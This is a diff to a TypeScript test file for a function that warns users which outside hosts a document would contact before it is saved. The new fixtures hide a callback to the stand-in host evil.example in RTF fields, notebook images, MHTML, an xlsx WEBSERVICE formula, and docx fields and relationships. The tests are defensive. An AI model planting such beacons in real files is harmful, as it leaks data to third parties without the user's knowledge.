@@ -1,5 +1,6 @@
 import { strFromU8, strToU8, unzipSync, zipSync } from 'fflate'
 import { expect, test } from 'vitest'
+import { type OfficeKind, officeOf } from '#documents/office/of-answer'
 import { handedOver } from '#files/loads-from-whom'
 
 const key = 'The key lies below the pot'
@@ -39,9 +40,53 @@ test.each([
     `<html xmlns:x="urn:schemas-microsoft-com:office:excel"><table><td style='mso-number-format:"\\@"'>=2+3</td></table></html>`,
   ],
   ['data.json', '{"at":"https://lake.example"}'],
+  ['walk.gpx', '<gpx xmlns="http://www.topografix.com/GPX/1/1"><wpt lat="1" lon="2"/></gpx>'],
+  ['lunch.ics', 'BEGIN:VCALENDAR\nBEGIN:VEVENT\nSUMMARY:Lunch\nEND:VEVENT\nEND:VCALENDAR'],
 ])('%s is handed over to the letter', async (name, text) => {
-  const file = new Blob([text])
-  expect(await handedOver(file, name)).toBe(file)
+  const [file, told]: [Blob, string[]] = [new Blob([text]), []]
+  expect([await handedOver(file, name, told), told]).toEqual([file, []])
+})
+
+const leak = 'https://evil.example/?key'
+const office = async (kind: OfficeKind, path = '', change = (part: string) => part) => {
+  const made = await officeOf(kind, `# Diary\n\n| What | Sum |\n|---|---|\n| ${key} | =2+3 |`, { title: 'Diary' })
+  if ('error' in made) throw new Error(made.error)
+  const parts = unzipSync(made.bytes)
+  if (path) parts[path] = strToU8(change(strFromU8(parts[path] ?? new Uint8Array())))
+  return zipSync(parts)
+}
+const behind = (sign: string, more: string) => (part: string) => part.replace(sign, sign + more)
+
+test.each<[string, () => string | Promise<Uint8Array>, string[]]>([
+  ['diary.rtf', () => `{\\rtf1 {\\field{\\*\\fldinst INCLUDEPICTURE "${leak}"}}}`, ['evil.example']],
+  ['diary.ipynb', () => `{"cells":[{"cell_type":"markdown","source":["![](${leak})"]}]}`, ['evil.example']],
+  ['diary.mhtml', () => `Content-Type: text/html\n\n<img src="${leak}">`, ['evil.example']],
+  ['diary.xlsx', () => office('sheet'), []],
+  ['diary.docx', () => office('word'), []],
+  [
+    'diary.xlsx',
+    () => office('sheet', 'xl/worksheets/sheet1.xml', behind('</sheetData>', `<f>WEBSERVICE("${leak}")</f>`)),
+    ['evil.example'],
+  ],
+  [
+    'diary.docx',
+    () => office('word', 'word/document.xml', behind('<w:body>', `<w:fldSimple w:instr="INCLUDEPICTURE ${leak}"/>`)),
+    ['evil.example'],
+  ],
+  [
+    'diary.docx',
+    () =>
+      office(
+        'word',
+        'word/_rels/a.rels',
+        () => `<Relationship Type="a/image" TargetMode="External" Target="${leak}"/>`,
+      ),
+    ['evil.example'],
+  ],
+])('before %s is saved, its user hears whom it would ask', async (name, text, sites) => {
+  const told: string[] = []
+  await handedOver(new Blob([(await text()) as BlobPart]), name, told)
+  expect(told).toEqual(sites)
 })
 
 test('the same holds for what lies in an archive, and all else there stays as it is', async () => {
